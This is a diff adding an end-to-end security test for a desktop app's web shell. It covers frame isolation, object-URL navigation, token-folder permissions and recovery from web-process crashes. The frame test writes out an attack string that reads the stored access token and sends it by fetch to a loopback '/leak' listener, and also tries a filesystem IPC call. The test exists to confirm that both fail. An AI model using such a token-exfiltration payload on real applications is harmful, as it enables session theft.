@@ -1,0 +1,243 @@
+// What a script in the page cannot do to the shell, and how the shell stands up
+// to a web process that dies: frames of the app's own files, an object URL
+// loaded as a page, the web view's stored data on disk, and a crash of the web
+// process with the window signed in.
+import { execFileSync } from 'node:child_process';
+import { existsSync, lstatSync, readdirSync, readFileSync } from 'node:fs';
+import path from 'node:path';
+import { describe, expect, test } from 'vitest';
+import { DEFAULT_BINARY, decodePng, useE2E, waitFor } from '../harness/index.js';
+import { ACCOUNT, pathname, routeTo, signIn, waitForPath } from '../harness/pages.js';
+
+const IDENTIFIER = 'ai.korvane.desktop';
+const DATA_DIR = `.local/share/${IDENTIFIER}`;
+const CACHE_DIR = `.cache/${IDENTIFIER}`;
+const HOME_BASE = 21;
+// How long a frame of a local file may take to load before it counts as refused.
+const FRAME_LOAD_BOUND_MS = 3000;
+
+// The program runs under the umask most desktops use, whatever the caller's;
+// the data folder is there from an earlier run, made as that umask makes it.
+const h = useE2E('shell-hardening', {
+	binary: '/bin/sh',
+	args: ['-c', 'umask 022 && exec "$0"', process.env.KORVANE_E2E_BINARY || DEFAULT_BINARY],
+	home: { [`${DATA_DIR}/earlier-run.txt`]: 'left by an earlier version' },
+	cloud: { accounts: [ACCOUNT] },
+	engine: { seed: 'small' }
+});
+
+const ipc = (cmd, args = {}) => h.page.ipc(cmd, args);
+const downloads = () => h.home.path('Downloads');
+const saved = () => (existsSync(downloads()) ? readdirSync(downloads()).filter((n) => !n.endsWith('.wkdownload')).sort() : []);
+
+async function markPage() {
+	await h.page.exec("window.__e2eState = 'kept';");
+	return h.page.url();
+}
+
+async function expectPageKept(url) {
+	expect(await h.page.url()).toBe(url);
+	expect(await h.page.exec('return window.__e2eState;')).toBe('kept');
+	expect(await ipc('get_python_path')).toEqual({ ok: true, value: 'python' });
+}
+
+describe('a signed-in window', () => {
+	test('comes up signed in on the dashboard', async () => {
+		await waitForPath(h, '/login');
+		await signIn(h);
+	});
+
+	// A frame of one of the app's files, made by page script; then, from the
+	// page, everything a script inside it could do: eval, an inline script, a
+	// request that carries the token to another loopback address, a command.
+	test.each(['/robots.txt', '/favicon.svg', '/index.html'])('a frame of %s runs nothing and reaches nothing', async (file) => {
+		const elsewhere = await h.recorder(`127.0.0.2 listener for ${file}`, { host: '127.0.0.2' });
+		const outcome = await h.page.evaluate(
+			async (src, port, baseDir, bound) => {
+				window.__e2eFrame = [];
+				const frame = document.createElement('iframe');
+				// A refused frame load fires nothing; one that goes through fires
+				// "load" within milliseconds, far inside this bound.
+				const settled = new Promise((resolve) => {
+					frame.addEventListener('load', () => resolve('load'), { once: true });
+					frame.addEventListener('error', () => resolve('error'), { once: true });
+					setTimeout(() => resolve('nothing'), bound);
+				});
+				frame.src = src;
+				document.body.append(frame);
+				const how = await settled;
+				const attack = `
+					parent.__e2eFrame.push('ran');
+					fetch('http://127.0.0.2:${port}/leak?token=' + encodeURIComponent(localStorage.getItem('korvane_access_token'))).catch(() => {});
+					webkit.messageHandlers.ipc.postMessage({ cmd: 'plugin:fs|exists', args: { path: '.korvane/daemon_port', options: { baseDir: ${baseDir} } } })
+						.then((answer) => parent.__e2eFrame.push('answer ' + JSON.stringify(answer)), (error) => parent.__e2eFrame.push('error ' + error.message));`;
+				const attempt = (fn) => {
+					try {
+						return fn();
+					} catch (error) {
+						return `${error.name}`;
+					}
+				};
+				const evaluated = attempt(() => (frame.contentWindow.eval(attack), 'ran'));
+				const inline = attempt(() => {
+					const doc = frame.contentDocument;
+					const script = doc.createElement('script');
+					script.textContent = attack;
+					(doc.body ?? doc.documentElement).append(script);
+					return 'inserted';
+				});
+				const href = attempt(() => frame.contentWindow.location.href);
+				const booted = attempt(() => Object.keys(frame.contentWindow).some((key) => key.startsWith('__sveltekit_')));
+				// Whatever the attempts set going has had its round trip once a
+				// command of the page's own has had its answer.
+				await webkit.messageHandlers.ipc.postMessage({ cmd: 'get_python_path', args: {} });
+				frame.remove();
+				return { how, evaluated, inline, href, booted, evidence: [...window.__e2eFrame] };
+			},
+			file,
+			elsewhere.port,
+			HOME_BASE,
+			FRAME_LOAD_BOUND_MS
+		);
+		expect(outcome.evidence).toEqual([]);
+		expect(outcome.evaluated).not.toBe('ran');
+		expect(outcome.booted).not.toBe(true);
+		expect(outcome.href).not.toContain(file);
+		expect(elsewhere.requests).toEqual([]);
+		// The page's own commands still work.
+		expect(await ipc('plugin:fs|exists', { path: '.korvane/daemon_port', options: { baseDir: HOME_BASE } })).toEqual({ ok: true, value: true });
+	});
+
+	test('an object URL made into the window\'s address is saved as a file and leaves the page where it was', async () => {
+		await routeTo(h, '/memories');
+		const before = await markPage();
+		await h.page.exec("location = URL.createObjectURL(new Blob(['<p>x</p>'], { type: 'text/html' }));");
+		// The object URL's bytes went to the download folder, not into the window.
+		const name = await waitFor(() => saved()[0], { timeout: 15000, message: 'the object URL to be saved as a download' });
+		await waitFor(() => readFileSync(path.join(downloads(), name), 'utf8') === '<p>x</p>', { message: `${name} to be written` });
+		await expectPageKept(before);
+		expect(await pathname(h)).toBe('/memories');
+	});
+
+	test('the web view\'s data and cache folders, with the tokens in them, are the user\'s alone', async () => {
+		const status = readFileSync(`/proc/${h.program.pid}/status`, 'utf8');
+		expect(status).toMatch(/^Umask:\s+0022$/m);
+		const token = await h.page.evaluate(() => localStorage.getItem('korvane_access_token'));
+		expect(token).toBeTruthy();
+
+		// Everything beneath each folder, with whether group or others could
+		// reach it (every folder on the way searchable) and read it.
+		const exposed = [];
+		let holdsToken = false;
+		const walk = (dir, reachable) => {
+			for (const entry of readdirSync(dir)) {
+				const full = path.join(dir, entry);
+				const st = lstatSync(full);
+				const mode = st.mode & 0o777;
+				if (reachable && mode & 0o044) exposed.push(`${full} ${mode.toString(8)}`);
+				if (st.isDirectory()) walk(full, reachable && (mode & 0o011) !== 0);
+				else if (st.isFile() && [token, Buffer.from(token, 'utf16le')].some((t) => readFileSync(full).includes(t))) holdsToken = true;
+			}
+		};
+		for (const folder of [DATA_DIR, CACHE_DIR]) {
+			const mode = lstatSync(h.home.path(folder)).mode & 0o777;
+			expect({ folder, mode: mode.toString(8) }).toEqual({ folder, mode: '700' });
+			walk(h.home.path(folder), (mode & 0o011) !== 0);
+		}
+		expect(exposed).toEqual([]);
+		// The folders looked at are the ones the session's tokens are kept in.
+		await waitFor(
+			() => {
+				holdsToken = false;
+				walk(h.home.path(DATA_DIR), false);
+				return holdsToken;
+			},
+			{ timeout: 15000, message: 'the access token in the web view\'s stored data' }
+		);
+		expect(h.home.read(`${DATA_DIR}/earlier-run.txt`)).toBe('left by an earlier version');
+	});
+});
+
+// Whether the window's top left shows dark (the page) or light (GTK's own background).
+async function windowCorner(file) {
+	const { x, y } = await h.window.geometry();
+	// As 24-bit RGB: a screen of few colours would otherwise be saved with a palette.
+	const saved = path.join(h.artifacts, file);
+	execFileSync('import', ['-display', h.display, '-window', 'root', `PNG24:${saved}`], { env: h.env, timeout: 20000 });
+	const image = decodePng(readFileSync(saved));
+	const o = ((y + 12) * image.width + (x + 12)) * image.channels;
+	const level = (image.pixels[o] + image.pixels[o + 1] + image.pixels[o + 2]) / 3;
+	return level < 60 ? 'dark' : level > 180 ? 'light' : `between (${level})`;
+}
+
+const webProcesses = () => h.program.processes().filter((p) => /WebKitWebProcess/.test(p.command));
+
+// The engine requests from `from` on, of one method and path.
+const engineCallsSince = (from, method, route) =>
+	h.engine.requests.slice(from).filter((r) => r.method === method && r.path === route);
+
+// WebKitWebDriver drops its session when the web process dies (the program and
+// its window stay), so from the kill on the page is watched from outside: the
+// engine requests that only a signed-in page on a given route sends, and the
+// program's own output.
+describe('a web process that dies', () => {
+	test('is replaced, and the page comes back on its route, signed in, with the tray\'s navigation working', async () => {
+		const opened = h.engine.requests.length;
+		await routeTo(h, '/settings');
+		await waitFor(() => engineCallsSince(opened, 'GET', '/tools/config').length > 0, { message: 'the settings page to read the settings' });
+		const [victim] = webProcesses();
+		expect(victim).toBeTruthy();
+		const killedAt = h.engine.requests.length;
+		process.kill(victim.pid, 'SIGKILL');
+
+		// A new web process, and in it the settings page again: only a signed-in
+		// page on /settings reads the settings (a signed-out one is at /login).
+		await waitFor(() => webProcesses().some((p) => p.pid !== victim.pid), { timeout: 15000, message: 'a new web process' });
+		expect(webProcesses().map((p) => p.pid)).not.toContain(victim.pid);
+		await waitFor(() => engineCallsSince(killedAt, 'GET', '/tools/config').length > 0, {
+			timeout: 20000,
+			message: 'the settings page, loaded again, to read the settings'
+		});
+		const log = readFileSync(path.join(h.artifacts, 'program.log'), 'utf8');
+		expect(log).toContain('the web process of window "main" crashed; loading korvane://localhost/settings again');
+
+		// The tray moves the new page: away to the dashboard and back, when the
+		// settings page, opened afresh, reads the settings again.
+		const beforeTray = h.engine.requests.length;
+		await h.tray.choose('Dashboard');
+		await h.tray.choose('Settings');
+		await waitFor(() => engineCallsSince(beforeTray, 'GET', '/tools/config').length > 0, {
+			timeout: 15000,
+			message: 'the settings page, opened again from the tray, to read the settings'
+		});
+		expect(h.program.isRunning()).toBe(true);
+	});
+
+	test('again and again within a minute: after three reloads the window says so in plain text and the program goes on', async () => {
+		const programLog = () => readFileSync(path.join(h.artifacts, 'program.log'), 'utf8');
+		const gaveUp = 'the web process of window "main" crashed again; the page is not loaded again';
+		// The test before reloaded once; two more reloads are allowed. Each web
+		// process is killed once its page runs (WebKit itself cannot take a web
+		// process that dies while it is being started).
+		for (let kill = 2; kill <= 3; kill += 1) {
+			const [victim] = webProcesses();
+			expect(victim).toBeTruthy();
+			const killedAt = h.engine.requests.length;
+			process.kill(victim.pid, 'SIGKILL');
+			await waitFor(() => engineCallsSince(killedAt, 'GET', '/tools/config').length > 0, {
+				timeout: 20000,
+				message: `the settings page in web process ${kill + 1}`
+			});
+		}
+		expect(programLog()).not.toContain(gaveUp);
+		await waitFor(async () => (await windowCorner('page-screen.png')) === 'dark', { message: 'the page drawn again' });
+		const [last] = webProcesses();
+		process.kill(last.pid, 'SIGKILL');
+		await waitFor(() => programLog().includes(gaveUp), { timeout: 15000, message: 'the program to give up on the page' });
+		expect(h.program.isRunning()).toBe(true);
+		expect(await h.window.isVisible()).toBe(true);
+		// The window now shows the program's own text on the desktop theme's
+		// light background where the page's dark sidebar was.
+		await waitFor(async () => (await windowCorner('gave-up-screen.png')) === 'light', { message: 'the plain text in the window' });
+	});
+});
